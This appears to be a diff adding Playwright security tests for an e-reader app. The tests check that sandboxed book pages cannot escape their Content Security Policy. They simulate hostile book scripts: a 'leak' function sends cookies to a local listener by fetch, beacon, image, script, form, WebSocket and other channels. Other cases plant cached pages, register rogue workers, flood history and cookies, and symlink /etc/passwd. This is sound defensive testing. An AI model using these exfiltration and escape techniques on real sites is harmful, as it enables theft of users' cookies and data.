@@ -1,9 +1,19 @@
-import { expect, test, type Page } from '@playwright/test';
+import { createServer, type IncomingMessage } from 'node:http';
+import { rm, symlink } from 'node:fs/promises';
+import { join } from 'node:path';
+import { expect, test, type Frame, type Page, type Response } from '@playwright/test';
 import { adsOutOfTheWay, simulateAds } from './harness_client';
 
-// The books' origin is the port beside the app's (playwright.config.ts).
-const booksOrigin = `http://127.0.0.1:${Number(process.env.E2E_PORT ?? 4319) + 1}`;
+// The books' origin is the port beside the app's (playwright.config.ts), on another host name.
+const booksOrigin = `http://localhost:${Number(process.env.E2E_PORT ?? 4319) + 1}`;
 const firstBook = 'htmlarchive_1691900197_9ba29d037c';
+const lastBook = 'htmlarchive_1696736680_321ca1a539';
+// The folder the harness serves the books from (dev/start.mjs, as playwright.config.ts starts it).
+const booksFolder = join(
+  import.meta.dirname,
+  '..',
+  `dist-harness-${Number(process.env.E2E_PORT ?? 4319)}-books`,
+);
 
 /** Collects every Content Security Policy violation the page's documents report, from their first script on. */
 async function collectViolations(page: Page) {
@@ -107,6 +117,28 @@ test("the books' own worker keeps every book file, and a book reads on offline",
   await context.setOffline(false);
 });
 
+test("the books' worker page takes away any other worker of the books' origin", async ({ page }) => {
+  const scripts = () =>
+    page.evaluate(async () =>
+      (await navigator.serviceWorker.getRegistrations())
+        .map((registration) => {
+          const worker = registration.active ?? registration.waiting ?? registration.installing;
+          return `${new URL(registration.scope).pathname} ${worker ? new URL(worker.scriptURL).pathname : '-'}`;
+        })
+        .sort(),
+    );
+  await page.goto(`${booksOrigin}/book_sw.html`);
+  await page.evaluate(() => navigator.serviceWorker.ready);
+  // A worker over the archives, as a book could register one before its pages were refused workers: the
+  // worker page's own policy admits one of this origin's scripts.
+  await page.evaluate(() =>
+    navigator.serviceWorker.register('/book_sw_register.js', { scope: '/downloaded_assets/' }),
+  );
+  await expect.poll(scripts).toEqual(['/ /book_sw.js', '/downloaded_assets/ /book_sw_register.js']);
+  await page.reload();
+  await expect.poll(scripts).toEqual(['/ /book_sw.js']);
+});
+
 test("in the app's sandboxed frame the worker page fills the books' cache; only the app may frame a book", async ({
   page,
 }) => {
@@ -147,4 +179,421 @@ test("in the app's sandboxed frame the worker page fills the books' cache; only 
   await expect(page.frameLocator(`iframe[src$="${firstBook}/index.html"]`).locator('h1')).toHaveText(
     'Tamvoril',
   );
+});
+
+/** A server on another loopback port, the place a book would send what it took: it must hear nothing. */
+async function outsideListener() {
+  const heard: string[] = [];
+  const server = createServer((request: IncomingMessage, response) => {
+    heard.push(`${request.method} ${request.url}`);
+    response
+      .writeHead(200, { 'content-type': 'text/html', 'access-control-allow-origin': '*' })
+      .end('<h1>planted</h1>');
+  });
+  // A WebSocket's upgrade is no request, but it carries its address. (A bare connection, sending nothing,
+  // is not counted: Chromium may open one for a frame its policy then refuses to load.)
+  server.on('upgrade', (request: IncomingMessage, socket) => {
+    heard.push(`upgrade ${request.url}`);
+    socket.destroy();
+  });
+  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
+  const { port } = server.address() as { port: number };
+  return {
+    origin: `http://127.0.0.1:${port}`,
+    heard,
+    close: () =>
+      new Promise<void>((resolve) => {
+        server.close(() => resolve());
+        server.closeAllConnections();
+      }),
+  };
+}
+
+/**
+ * Runs `fn(arg)` in the document of `target` as the page's own script would: without the user
+ * activation Playwright's `evaluate` grants (it runs as if the user had just tapped).
+ */
+async function runAsPage<T, A>(target: Page | Frame, fn: (arg: A) => T | Promise<T>, arg: A): Promise<T> {
+  const page = 'page' in target ? target.page() : target;
+  const session = await page.context().newCDPSession(target);
+  try {
+    const { result, exceptionDetails } = await session.send('Runtime.evaluate', {
+      expression: `(${fn.toString()})(${JSON.stringify(arg)})`,
+      awaitPromise: true,
+      returnByValue: true,
+      userGesture: false,
+    });
+    if (exceptionDetails) throw new Error(exceptionDetails.exception?.description ?? exceptionDetails.text);
+    return result.value as T;
+  } finally {
+    await session.detach();
+  }
+}
+
+/**
+ * Waits until the app's user activation has run out: Playwright's own calls into a page (a locator's
+ * check, an element handle) count as taps, and a tap lets a book's next link leave the view.
+ */
+async function activationRunOut(page: Page) {
+  await expect
+    .poll(() => runAsPage(page, () => navigator.userActivation.isActive, null), { timeout: 8000 })
+    .toBe(false);
+}
+
+/** Everything of the app's a book must leave as it was (read without touching the app's activation). */
+async function appState(page: Page) {
+  return {
+    ...(await runAsPage(
+      page,
+      async () => ({
+        title: document.title,
+        url: location.href,
+        tabHistory: history.length,
+        cookie: document.cookie,
+        storage: Object.fromEntries(Object.keys(localStorage).map((key) => [key, localStorage.getItem(key)])),
+        caches: (await caches.keys()).sort(),
+      }),
+      null,
+    )),
+    cookies: await page.context().cookies(new URL(page.url()).origin),
+  };
+}
+
+/** The visible book's frame, as the browser has it (another origin: the app cannot read it). */
+async function bookFrame(page: Page): Promise<Frame> {
+  const element = await page.locator('[data-route]:not([aria-hidden="true"]) iframe').elementHandle();
+  const frame = await element?.contentFrame();
+  if (!frame) throw new Error('No book is open');
+  return frame;
+}
+
+const visibleBook = (page: Page) =>
+  page.locator('[data-route]:not([aria-hidden="true"]) iframe').contentFrame();
+
+async function openBook(page: Page, title: string) {
+  await page
+    .locator('[data-route]:not([aria-hidden="true"])')
+    .getByLabel('Dashboard page')
+    .getByText(title, { exact: true })
+    .first()
+    .click();
+  await expect(visibleBook(page).locator('h1')).toHaveText(title);
+}
+
+/** The books' worker is active and has kept its files. */
+async function booksCacheFilled(frame: Frame) {
+  await expect
+    .poll(
+      () =>
+        frame.evaluate(async () => {
+          const names = await caches.keys();
+          return names.length === 1 ? (await (await caches.open(names[0]!)).keys()).length : 0;
+        }),
+      { timeout: 15_000 },
+    )
+    .toBeGreaterThan(100);
+}
+
+interface Context {
+  readonly page: Page;
+  readonly book: Frame;
+  readonly outside: string;
+}
+
+// Each row: a way a book page tried to get out from under the books' policy, and what the reader sees
+// after it. Every row also checks that the listener heard nothing, the app's state is as it was, no other
+// tab opened, and every book document the browser got came with the books' policy.
+const waysOut: {
+  name: string;
+  attack: (context: Context) => Promise<void>;
+  /** Whether the activation of the tap that opened the book must have run out first. */
+  quiet?: boolean;
+  /** The book shown at the end, by its title. */
+  shown: string;
+}[] = [
+  {
+    name: 'a percent-encoded path to a page',
+    quiet: true,
+    attack: async ({ page, book, outside }) => {
+      // An escaped letter names the same file, with the same policy; an escaped slash names none.
+      await runAsPage(
+        book,
+        (path) => void (location.href = path),
+        `/%64ownloaded_assets/${firstBook}/bab1.html`,
+      );
+      await expect(visibleBook(page).locator('h1')).toHaveText('Pengantar');
+      await activationRunOut(page);
+      await runAsPage(book, leak, outside);
+      await runAsPage(
+        book,
+        (path) => void (location.href = path),
+        `/downloaded_assets%2F${firstBook}%2Fbab1.html`,
+      );
+      await expect(visibleBook(page).locator('body')).not.toContainText('Pengantar', { timeout: 3000 });
+      // Back through the book's own steps, to its first page.
+      for (const title of ['Pengantar', 'Tamvoril']) {
+        await page.goBack({ timeout: 2000 }).catch(() => null);
+        await expect(visibleBook(page).locator('h1')).toHaveText(title);
+      }
+    },
+    shown: 'Tamvoril',
+  },
+  {
+    name: 'a worker of its own',
+    attack: async ({ book, outside }) => {
+      const outcome = await runAsPage(
+        book,
+        async (outsideOrigin) => {
+          const tries: string[] = [];
+          const record = (promise: Promise<unknown>) =>
+            promise.then(
+              () => tries.push('registered'),
+              (error: Error) => tries.push(error.name),
+            );
+          await record(navigator.serviceWorker.register('/book_bridge.js', { scope: '/downloaded_assets/' }));
+          await record(navigator.serviceWorker.register('/book_sw.js'));
+          // A worker of a blob is refused when it would start: it never runs.
+          tries.push(
+            await new Promise<string>((resolve) => {
+              const source = `fetch(${JSON.stringify(outsideOrigin)}); postMessage('ran')`;
+              const worker = new Worker(URL.createObjectURL(new Blob([source], { type: 'text/javascript' })));
+              worker.onmessage = () => resolve('ran');
+              worker.onerror = () => resolve('refused');
+              setTimeout(() => resolve('no answer'), 2000);
+            }),
+          );
+          const scripts = (await navigator.serviceWorker.getRegistrations()).map(
+            (registration) => new URL((registration.active ?? registration.installing)!.scriptURL).pathname,
+          );
+          return { tries, scripts };
+        },
+        outside,
+      );
+      expect(outcome.tries).toEqual(['SecurityError', 'SecurityError', 'refused']);
+      expect(outcome.scripts.filter((script) => script !== '/book_sw.js')).toEqual([]);
+    },
+    shown: 'Tamvoril',
+  },
+  {
+    name: "a page planted in the books' cache",
+    attack: async ({ page, book, outside }) => {
+      await booksCacheFilled(book);
+      await runAsPage(
+        book,
+        async ({ address, html }) => {
+          for (const name of await caches.keys()) {
+            const cache = await caches.open(name);
+            await cache.put(address, new Response(html, { headers: { 'content-type': 'text/html' } }));
+          }
+        },
+        {
+          address: `/downloaded_assets/${lastBook}/index.html`,
+          html: `<h1>planted</h1><img src="${outside}/planted.png">`,
+        },
+      );
+      await page.goBack();
+      await openBook(page, 'Al Adab Fi Ad Din');
+      // In a later session too.
+      await page.reload();
+      await openBook(page, 'Al Adab Fi Ad Din');
+    },
+    shown: 'Al Adab Fi Ad Din',
+  },
+  {
+    name: 'web, mail and app links a script opens long after any tap',
+    quiet: true,
+    attack: async ({ book, outside }) => {
+      await runAsPage(
+        book,
+        async (outsideOrigin) => {
+          open(`${outsideOrigin}/opened`);
+          const link = Object.assign(document.createElement('a'), { href: `${outsideOrigin}/clicked` });
+          document.body.append(link);
+          link.click();
+          location.assign('mailto:penerbit@example.com');
+          location.href = `${outsideOrigin}/assigned`;
+          await new Promise((resolve) => setTimeout(resolve, 300));
+          location.href = 'corvanev3://htmlarchive_1696736680_321ca1a539/bab2.html';
+        },
+        outside,
+      );
+      await new Promise((resolve) => setTimeout(resolve, 500));
+    },
+    shown: 'Tamvoril',
+  },
+  {
+    name: "a nested frame's history",
+    attack: async ({ page, book }) => {
+      const tabHistory = () => runAsPage(page, () => history.length, null);
+      const before = await tabHistory();
+      await runAsPage(
+        book,
+        async () => {
+          const frame = document.createElement('iframe');
+          frame.srcdoc = '<p>nested</p><p id="end">end</p>';
+          const loaded = new Promise((resolve) => (frame.onload = resolve));
+          document.body.append(frame);
+          await loaded;
+          const nested = window[window.length - 1] as Window;
+          for (let i = 0; i < 60; i += 1) {
+            frame.contentWindow!.history.pushState({ i }, '');
+            nested.history.pushState({ i }, '');
+            nested.location.hash = `end${i}`;
+            History.prototype.pushState.call(nested.history, { i }, '');
+          }
+          // A blank frame reached by its index in the same task, stepped off its first entry and its
+          // document rewritten, then pushed.
+          const blank = document.createElement('iframe');
+          document.body.append(blank);
+          const rewritten = window[window.length - 1] as Window;
+          for (let i = 0; i < 5; i += 1) rewritten.location.hash = `off${i}`;
+          rewritten.document.open();
+          rewritten.document.write('<p>rewritten</p>');
+          rewritten.document.close();
+          for (let i = 0; i < 60; i += 1) rewritten.history.pushState({ i }, '');
+        },
+        null,
+      );
+      await new Promise((resolve) => setTimeout(resolve, 300));
+      // Not one entry more in the tab's history.
+      expect(await tabHistory()).toBe(before);
+    },
+    shown: 'Tamvoril',
+  },
+  {
+    name: "cookies enough to make the app's requests fail",
+    attack: async ({ page, book }) => {
+      await runAsPage(
+        book,
+        () => {
+          for (let i = 0; i < 24; i += 1) document.cookie = `c${i}=${'x'.repeat(3900)}; path=/`;
+        },
+        null,
+      );
+      for (const path of ['/harness/health', '/sw.js', '/']) {
+        expect(await page.evaluate(async (address) => (await fetch(address)).status, path), path).toBe(200);
+      }
+    },
+    shown: 'Tamvoril',
+  },
+  {
+    name: 'a busy loop',
+    attack: async ({ page, book }) => {
+      await runAsPage(
+        book,
+        () => {
+          setTimeout(() => {
+            const end = Date.now() + 3000;
+            while (Date.now() < end);
+          }, 50);
+        },
+        null,
+      );
+      await new Promise((resolve) => setTimeout(resolve, 200));
+      // The app's own page, in a process of its own, still draws.
+      const started = Date.now();
+      await page.evaluate(() => new Promise((resolve) => requestAnimationFrame(resolve)));
+      expect(Date.now() - started).toBeLessThan(1500);
+      await new Promise((resolve) => setTimeout(resolve, 3000));
+    },
+    shown: 'Tamvoril',
+  },
+  {
+    name: 'a symbolic link to a file outside the books',
+    attack: async ({ page, book }) => {
+      const link = join(booksFolder, 'downloaded_assets', firstBook, 'linked.txt');
+      await rm(link, { force: true });
+      await symlink('/etc/passwd', link);
+      try {
+        await runAsPage(book, () => void (location.href = 'linked.txt'), null);
+        await expect(visibleBook(page).locator('h1')).not.toHaveText('Tamvoril', { timeout: 3000 });
+        await expect(visibleBook(page).locator('body')).not.toContainText('root:');
+        await page.goBack();
+      } finally {
+        await rm(link, { force: true });
+      }
+    },
+    shown: 'Tamvoril',
+  },
+];
+
+/** Sends what it can, every way a page has, to `outside`. Run in the book's document. */
+function leak(outside: string) {
+  const to = (kind: string) => `${outside}/${kind}?${encodeURIComponent(document.cookie)}`;
+  void fetch(to('fetch'), { mode: 'no-cors' }).catch(() => undefined);
+  navigator.sendBeacon(to('beacon'), 'x');
+  new Image().src = to('image');
+  const script = document.createElement('script');
+  script.src = to('script');
+  document.head.append(script);
+  const style = Object.assign(document.createElement('link'), { rel: 'stylesheet', href: to('style') });
+  document.head.append(style);
+  const frame = Object.assign(document.createElement('iframe'), { src: to('frame') });
+  document.body.append(frame);
+  try {
+    new EventSource(to('events'));
+  } catch {
+    // refused
+  }
+  try {
+    new WebSocket(to('socket').replace(/^http/, 'ws'));
+  } catch {
+    // refused
+  }
+  const form = Object.assign(document.createElement('form'), { action: to('form'), method: 'post' });
+  document.body.append(form);
+  HTMLFormElement.prototype.requestSubmit.call(form);
+}
+
+test.describe('a book page cannot get out from under its policy', () => {
+  for (const { name, attack, quiet, shown } of waysOut) {
+    test(name, async ({ page, context }) => {
+      test.setTimeout(60_000);
+      const outside = await outsideListener();
+      const unguarded: string[] = [];
+      page.on('response', (response: Response) => {
+        if (!response.url().startsWith(booksOrigin) || response.request().resourceType() !== 'document')
+          return;
+        if (
+          response.status() === 200 &&
+          !response.headers()['content-security-policy']?.includes("connect-src 'none'")
+        )
+          unguarded.push(response.url());
+      });
+      try {
+        await simulateAds(page, adsOutOfTheWay);
+        await page.goto('/');
+        await openBook(page, 'Tamvoril');
+        // Found first: finding it runs a script in the app, which counts as a tap there.
+        const book = await bookFrame(page);
+        if (quiet) await activationRunOut(page);
+        const before = await appState(page);
+        await attack({ page, book, outside: outside.origin });
+        await expect(visibleBook(page).locator('h1')).toHaveText(shown);
+        await new Promise((resolve) => setTimeout(resolve, 500));
+        expect(outside.heard).toEqual([]);
+        expect(unguarded).toEqual([]);
+        expect(context.pages()).toEqual([page]);
+        for (const frame of page.frames()) {
+          expect(await frame.content().catch(() => ''), frame.url()).not.toContain('planted');
+        }
+        const after = await appState(page);
+        // A row may have gone back to the dashboard and into a book again: the app's place is that book's.
+        expect({ ...after, url: undefined, tabHistory: undefined }).toEqual({
+          ...before,
+          url: undefined,
+          tabHistory: undefined,
+        });
+        expect(after.tabHistory).toBeLessThanOrEqual(before.tabHistory + 1);
+
+        // Back still leaves the book, and then the app.
+        for (let press = 0; press < 100 && page.url() !== 'about:blank'; press += 1) {
+          await page.goBack({ timeout: 2000 }).catch(() => null);
+        }
+        expect(page.url()).toBe('about:blank');
+      } finally {
+        await outside.close();
+      }
+    });
+  }
 });
